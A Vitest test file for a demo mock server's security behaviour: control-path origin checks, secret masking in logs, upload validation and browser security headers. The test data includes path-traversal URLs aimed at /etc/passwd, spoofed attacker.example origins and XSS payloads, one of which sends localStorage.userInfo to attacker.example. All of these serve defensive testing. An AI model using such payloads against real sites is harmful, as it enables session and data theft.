// @vitest-environment node
// The demo server's own behaviour: control path, per-instance state, static files and media, and what keeps it
// safe to leave running: controls only for tests and only from its own origin, no secret in its log, only
// photos uploaded, and headers that keep browsers from being tricked with its answers.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { mkdtempSync, writeFileSync, mkdirSync } from 'node:fs'
import { request as httpRequest } from 'node:http'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { randomUUID } from 'node:crypto'
import { createDemoServer, loadRoutes, MASKED, MAX_BODY_BYTES, type DemoServer } from './server'
import { md5, sealedBody } from './crypto'
import { loadSettings } from './env'
import { DEMO_SIGN_IN, DEMO_TOKEN } from './data'
import { MESSAGES } from './messages'
import { SAMPLE_PHOTOS } from './samplePhotos'
import { inlineHashes } from './headers'

const NOT_A_PHOTO = MESSAGES.notAPhoto.zh_tw

let a: DemoServer
let b: DemoServer
let dist = ''
const settings = loadSettings()
const PAGE = `<html><head><style>body{margin:0}</style></head><body><div id="app">MORUVA</div>
<script>document.title = 'boot'</script><script type="application/json" id="app-files">{"entry":"./assets/app.js"}</script>
<script type="module" src="./assets/app.js"></script></body></html>`

/**
 * The body is plain JSON without a signature, so an ordinary API path answers 1001; the tests use
 * that code as the mark of "no fault applied".
 */
const post = (s: DemoServer, path: string, body: unknown = {}) => fetch(`${s.url}${path}`, { method: 'POST', body: JSON.stringify(body) })

beforeAll(async () => {
  dist = mkdtempSync(join(tmpdir(), 'h1-dist-'))
  writeFileSync(join(dist, 'index.html'), PAGE)
  mkdirSync(join(dist, 'assets'))
  writeFileSync(join(dist, 'assets', 'app.js'), 'console.log(1)'.repeat(200))
  ;[a, b] = await Promise.all([createDemoServer({ distDir: dist, controls: true }), createDemoServer({ distDir: dist, controls: true })])
})
afterAll(async () => {
  await Promise.all([a.close(), b.close()])
})

describe('control path', () => {
  it('a fault shapes as many answers as asked, on its own server only, until reset', async () => {
    await post(a, '/__control/fault', { path: '/api/user/getUserInfo', code: 520, message: '登录过期', times: 2 })
    const codes = async (s: DemoServer) => ((await (await post(s, '/api/user/getUserInfo')).json()) as { code: number }).code
    // The four calls run one after another. The first and third use up the two faults on a, b has
    // none set, and the fourth finds the fault gone.
    expect([await codes(a), await codes(b), await codes(a), await codes(a)]).toEqual([520, 1001, 520, 1001])
    // A negative count is never used up, so only the reset can explain the 1001 that follows.
    await post(a, '/__control/fault', { path: '/user/getUserInfo', code: 1, times: -1 })
    await post(a, '/__control/reset')
    expect(await codes(a)).toBe(1001)
  })

  it('drops the connection, or delays the answer', async () => {
    await post(a, '/__control/fault', { path: '/user/getUserInfo', drop: true })
    await expect(post(a, '/api/user/getUserInfo')).rejects.toThrow()
    await post(a, '/__control/fault', { path: '/user/getUserInfo', delayMs: 300 })
    const start = Date.now()
    await post(a, '/api/user/getUserInfo')
    // The 20 ms of slack keeps timer and clock rounding from failing the test.
    expect(Date.now() - start).toBeGreaterThanOrEqual(280)
  })
})

describe('files', () => {
  it('serves the build under "/" (compressed when asked) and nothing outside it', async () => {
    expect(await (await fetch(`${a.url}/`)).text()).toContain('MORUVA')
    const js = await fetch(`${a.url}/assets/app.js`, { headers: { 'accept-encoding': 'gzip' } })
    expect(js.headers.get('content-encoding')).toBe('gzip')
    expect(await js.text()).toContain('console.log(1)')
    // The encoded slashes keep the URL parser from collapsing the dots, so the server's own root
    // check is reached. The text is tested, not the status, because a path without an extension
    // falls back to index.html with 200.
    expect(await (await fetch(`${a.url}/..%2f..%2f..%2fetc%2fpasswd`)).text()).not.toContain('root:')
    expect((await fetch(`${a.url}/media/..%2f..%2fpackage.json`)).status).toBe(404)
  })

  it('answers a malformed address with 400 and an oversized body with 413, and keeps serving', async () => {
    expect((await fetch(`${a.url}/%E0%A4%A`)).status).toBe(400)
    // One byte over, since a body of exactly the limit is accepted.
    const huge = new Uint8Array(MAX_BODY_BYTES + 1)
    expect((await fetch(`${a.url}/api/user/getUserInfo`, { method: 'POST', body: huge })).status).toBe(413)
    expect((await fetch(`${a.url}/`)).status).toBe(200)
  })

  it('refuses a route file that defines a path twice', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'h1-routes-'))
    const line = "export default { '/x/y': () => ({ code: 0 }) }\n"
    writeFileSync(join(dir, 'a.ts'), line)
    writeFileSync(join(dir, 'b.ts'), line)
    await expect(loadRoutes(dir)).rejects.toThrow('/x/y is defined twice')
  })
})

/** A request with every header as given (Host, Origin and Referer too), as a browser or another program sends it. */
function raw(s: DemoServer, path: string, options: { method?: string; headers?: Record<string, string>; body?: string } = {}) {
  const { port } = new URL(s.url)
  return new Promise<{ status: number; headers: Record<string, string | string[] | undefined>; text: string }>((done, reject) => {
    const req = httpRequest({ host: '127.0.0.1', port, path, method: options.method ?? 'POST', headers: options.headers }, (res) => {
      const chunks: Buffer[] = []
      res.on('data', (c: Buffer) => chunks.push(c))
      res.on('end', () => done({ status: res.statusCode ?? 0, headers: res.headers, text: Buffer.concat(chunks).toString('utf8') }))
    })
    req.on('error', reject)
    req.end(options.body ?? '')
  })
}

const FAULT = JSON.stringify({ path: '/user/getUserInfo', code: 1, times: -1 })
const userInfoCode = async (s: DemoServer) => ((await (await post(s, '/api/user/getUserInfo')).json()) as { code: number }).code

describe('test controls', () => {
  it('exist only when asked for (DEMO_CONTROL=1 or the option): otherwise every control path is not found', async () => {
    const before = process.env.DEMO_CONTROL
    delete process.env.DEMO_CONTROL
    const plain = await createDemoServer({ distDir: dist })
    process.env.DEMO_CONTROL = '1'
    const byEnv = await createDemoServer({ distDir: dist })
    if (before === undefined) delete process.env.DEMO_CONTROL
    else process.env.DEMO_CONTROL = before
    try {
      expect([plain.controls, byEnv.controls]).toEqual([false, true])
      for (const path of ['received', 'fault', 'reset', 'member', 'config', 'message']) {
        const res = await raw(plain, `/__control/${path}`, { body: FAULT })
        expect([path, res.status, res.headers['access-control-allow-origin']]).toEqual([path, 404, undefined])
      }
      expect((await raw(plain, '/__control/received', { method: 'GET' })).status).toBe(404)
      expect(plain.state.faults.size).toBe(0)
      expect((await raw(byEnv, '/__control/fault', { body: FAULT })).status).toBe(200)
      expect(await userInfoCode(byEnv)).toBe(1)
    } finally {
      await Promise.all([plain.close(), byEnv.close()])
    }
  })

  it.each([
    ['another origin', { origin: 'http://127.0.0.1:9999' }],
    ['another site', { origin: 'https://attacker.example' }],
    ['an opaque origin', { origin: 'null' }],
    ['another origin, with its own page as the referrer', { origin: 'http://localhost:9999', referer: `OWN/` }],
    ['no origin and a referrer of another origin', { referer: 'http://127.0.0.1:9999/page.html' }],
    ['a host name rebound to this machine', { host: 'attacker.example:PORT', origin: 'http://attacker.example:PORT' }],
  ])('a control request from %s is refused with 403 and changes nothing', async (_name, given) => {
    await post(a, '/__control/reset')
    const own = a.url
    const headers = Object.fromEntries(Object.entries(given).map(([k, v]) => [k, v.replace('OWN', own).replace('PORT', new URL(own).port)]))
    const member = { ...a.state.members[0]!.user }
    for (const [path, body] of [
      ['fault', FAULT],
      ['member', JSON.stringify({ fields: { nickname: 'pwned' } })],
      ['config', JSON.stringify({ fields: { VerifyUrl: 'http://127.0.0.1:9999/' } })],
      ['reset', '{}'],
      ['received', '{}'],
    ] as const) {
      const res = await raw(a, `/__control/${path}`, { headers, body })
      expect([path, res.status, res.headers['access-control-allow-origin']]).toEqual([path, 403, undefined])
      expect(res.text).not.toContain('/user/getUserInfo')
    }
    expect(a.state.faults.size).toBe(0)
    expect(a.state.members[0]!.user).toEqual(member)
    expect(a.state.config).toEqual({})
  })

  it('answer their own origin and programs without an origin, never with Access-Control-Allow-Origin; changes need a POST', async () => {
    const own = { origin: a.url, referer: `${a.url}/#/pages/index/index` }
    for (const headers of [own, {}]) {
      await post(a, '/__control/reset')
      const set = await raw(a, '/__control/fault', { headers, body: FAULT })
      expect([set.status, set.headers['access-control-allow-origin']]).toEqual([200, undefined])
      expect(await userInfoCode(a)).toBe(1)
      const log = await raw(a, '/__control/received', { method: 'GET', headers })
      expect([log.status, log.headers['access-control-allow-origin']]).toEqual([200, undefined])
      expect(JSON.parse(log.text)).toEqual([expect.objectContaining({ path: '/user/getUserInfo' })])
    }
    // A picture or a link of another page sends a GET without an origin: it changes nothing.
    await post(a, '/__control/reset')
    const get = await raw(a, '/__control/fault', { method: 'GET' })
    expect([get.status, a.state.faults.size]).toEqual([405, 0])
    const preflight = await raw(a, '/__control/fault', {
      method: 'OPTIONS',
      headers: { origin: 'http://127.0.0.1:9999', 'access-control-request-method': 'POST' },
    })
    expect(preflight.status).toBe(403)
    expect(preflight.headers['access-control-allow-origin']).toBeUndefined()
  })
})

describe('the log of received requests', () => {
  it('keeps passwords and codes masked, the other fields as sent', async () => {
    await post(a, '/__control/reset')
    const sent = [
      ['/base/login', { account: `${DEMO_SIGN_IN.area}-${DEMO_SIGN_IN.account}`, loginType: 1, password: DEMO_SIGN_IN.password }],
      ['/base/forgotPassword', { account: '+886-912345678', password: 'Moon#2468r', confirmPassword: 'Moon#2468r', code: '246813' }],
      ['/user/withdraw', { value: 1000, withdrawType: 1, bankID: 11, payPassword: '135790', googleCode: 97531 }],
      ['/user/updatePassword', { password: 'Old#1357', newPassword: 'New#2468', passwordType: 2, confirmPayPwd: '864209', sms_code: '111222' }],
    ] as const
    for (const [path, record] of sent) {
      await fetch(`${a.url}/api${path}`, {
        method: 'POST',
        headers: { 'x-token': DEMO_TOKEN },
        body: JSON.stringify(sealedBody({ operationID: '1735190000001', ...record }, settings)),
      })
    }
    const log = await (await post(a, '/__control/received')).text()
    for (const secret of [DEMO_SIGN_IN.password, 'Moon#2468r', '246813', '135790', '97531', 'Old#1357', 'New#2468', '864209', '111222'])
      expect(log).not.toContain(secret)
    const bodies = (JSON.parse(log) as Array<{ path: string; body: Record<string, unknown> }>).map((r) => [r.path, r.body])
    expect(bodies).toEqual([
      ['/base/login', { operationID: '1735190000001', account: '+886-912345678', loginType: 1, password: MASKED }],
      ['/base/forgotPassword', { operationID: '1735190000001', account: '+886-912345678', password: MASKED, confirmPassword: MASKED, code: MASKED }],
      ['/user/withdraw', { operationID: '1735190000001', value: 1000, withdrawType: 1, bankID: 11, payPassword: MASKED, googleCode: MASKED }],
      [
        '/user/updatePassword',
        { operationID: '1735190000001', password: MASKED, newPassword: MASKED, passwordType: 2, confirmPayPwd: MASKED, sms_code: MASKED },
      ],
    ])
    // The server itself read them: the sign-in went through.
    expect(a.state.tokens.size).toBeGreaterThan(1)
  })
})

describe('a raw fault answer', () => {
  it.each(['GET', 'POST'])('is plain text for a %s, its body as set', async (method) => {
    const page = '<html><body><script>alert(localStorage.userInfo)</script></body></html>'
    await post(a, '/__control/fault', { path: '/content/page', raw: page })
    const res = await fetch(`${a.url}/api/content/page`, { method })
    expect(res.headers.get('content-type')).toBe('text/plain; charset=utf-8')
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
    expect(await res.text()).toBe(page)
  })
})

/** An upload as the app sends it: signed headers and one file part (`parts` false: no file at all). */
async function upload(s: DemoServer, file: { bytes: Uint8Array; name: string; type: string } | undefined) {
  const time = String(Date.now())
  const random = randomUUID()
  const form = new FormData()
  form.set('operationID', time)
  if (file) form.set('file', new File([new Uint8Array(file.bytes)], file.name, { type: file.type }))
  const res = await fetch(`${s.url}/api/file/upload`, {
    method: 'POST',
    headers: { time, random, nonstr: md5(`${time}_${random}_${settings.uploadSuffix}`), 'x-token': DEMO_TOKEN },
    body: form,
  })
  return (await res.json()) as { code: number; msg?: string; data?: { url?: string } }
}

const HTML = Buffer.from('<html><script>fetch("//attacker.example/?" + localStorage.userInfo)</script></html>')
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(localStorage.userInfo)</script></svg>')

describe('uploads', () => {
  it.each([
    ['a PNG', SAMPLE_PHOTOS['image/png'], 'proof.png', 'image/png', 'image/png', '.png'],
    ['a JPEG', SAMPLE_PHOTOS['image/jpeg'], 'IMG_0001.JPG', 'image/jpeg', 'image/jpeg', '.jpg'],
    ['a WebP', SAMPLE_PHOTOS['image/webp'], 'photo.webp', 'image/webp', 'image/webp', '.webp'],
    ['a GIF', SAMPLE_PHOTOS['image/gif'], 'avatar.gif', 'image/gif', 'image/gif', '.gif'],
    ['a PNG named and sent as a page', SAMPLE_PHOTOS['image/png'], 'x.html', 'text/html', 'image/png', '.png'],
    ['a JPEG sent without a type', SAMPLE_PHOTOS['image/jpeg'], 'blob', '', 'image/jpeg', '.jpg'],
  ])('%s is stored and served back with its own type and nosniff', async (_name, bytes, name, sentType, type, ext) => {
    const answer = await upload(a, { bytes, name, type: sentType })
    expect(answer.code).toBe(0)
    expect(answer.data?.url).toMatch(new RegExp(`^${a.url}/media/upload/[0-9a-f-]+\\${ext}$`))
    const served = await fetch(answer.data!.url!)
    expect(served.headers.get('content-type')).toBe(type)
    expect(served.headers.get('x-content-type-options')).toBe('nosniff')
    expect(Buffer.from(await served.arrayBuffer())).toEqual(bytes)
  })

  it.each([
    ['a page', HTML, 'x.html', 'text/html', NOT_A_PHOTO],
    ['an SVG picture', SVG, 'avatar.svg', 'image/svg+xml', NOT_A_PHOTO],
    ['a page named .png and sent as a page', HTML, 'photo.png', 'text/html', NOT_A_PHOTO],
    ['a page named .png and sent as a PNG', HTML, 'photo.png', 'image/png', NOT_A_PHOTO],
    ['a PNG cut short', SAMPLE_PHOTOS['image/png'].subarray(0, 7), 'proof.png', 'image/png', NOT_A_PHOTO],
    ['a text', Buffer.from('hello'), 'note.txt', 'text/plain', NOT_A_PHOTO],
    ['an empty file', Buffer.alloc(0), 'proof.png', 'image/png', '請選擇檔案'],
    ['no file', undefined, '', '', '請選擇檔案'],
  ])('%s is refused with the refusal envelope and nothing is stored', async (_name, bytes, name, type, msg) => {
    const stored = a.state.uploads.size
    const answer = await upload(a, bytes ? { bytes, name, type } : undefined)
    expect(answer).toMatchObject({ code: 1, msg })
    expect(answer.data).toBeUndefined()
    expect(a.state.uploads.size).toBe(stored)
  })
})

describe('headers', () => {
  it('every answer carries nosniff and the referrer rule; only HTML answers the frame rule', async () => {
    const answers = [
      ['the app', await fetch(`${a.url}/`), true],
      ['a route of the app', await fetch(`${a.url}/pages/index/index`), true],
      ['a script', await fetch(`${a.url}/assets/app.js`), false],
      ['an API answer', await post(a, '/api/user/getUserInfo'), false],
      ['a media file', await fetch(`${a.url}/media/home/banner1.svg`), false],
      ['a media page', await fetch(`${a.url}/media/customer/index.html`), true],
      ['a missing file', await fetch(`${a.url}/nothing.png`), false],
      ['a malformed address', await fetch(`${a.url}/%E0%A4%A`), false],
      ['a control', await post(a, '/__control/reset'), false],
    ] as const
    for (const [name, res, html] of answers) {
      expect([name, res.headers.get('x-content-type-options'), res.headers.get('referrer-policy')]).toEqual([
        name,
        'nosniff',
        'strict-origin-when-cross-origin',
      ])
      expect([name, res.headers.get('x-frame-options')]).toEqual([name, html ? 'SAMEORIGIN' : null])
    }
  })

  it("the app's pages carry a policy that allows its own files, its inline scripts by hash and nothing else", async () => {
    const policy = (await fetch(`${a.url}/`)).headers.get('content-security-policy') ?? ''
    const directives = new Map(policy.split(/;\s*/).map((d) => [d.split(' ')[0], d.split(' ').slice(1)]))
    const [bootHash] = inlineHashes(PAGE, 'script')
    expect(inlineHashes(PAGE, 'script')).toHaveLength(1)
    expect(directives.get('script-src')).toEqual(["'self'", bootHash])
    expect(directives.get('style-src-elem')).toEqual(["'self'", ...inlineHashes(PAGE, 'style')])
    expect(directives.get('frame-ancestors')).toEqual(["'self'"])
    expect(directives.get('object-src')).toEqual(["'none'"])
    expect(directives.get('default-src')).toEqual(["'self'"])
    // The media prefix and the face service of the settings, when they are elsewhere.
    await post(a, '/__control/config', { fields: { S3Url: 'https://media.example/m/', VerifyUrl: 'https://face.example/api' } })
    const moved = new Map(
      ((await fetch(`${a.url}/`)).headers.get('content-security-policy') ?? '').split(/;\s*/).map((d) => [d.split(' ')[0], d.split(' ').slice(1)]),
    )
    expect(moved.get('img-src')).toEqual(["'self'", 'https://media.example', 'data:', 'blob:'])
    expect(moved.get('connect-src')).toEqual(["'self'", 'https://media.example', 'https://face.example', 'blob:'])
    await post(a, '/__control/reset')
    expect((await fetch(`${a.url}/media/customer/index.html`)).headers.get('content-security-policy')).toBeNull()
  })
})
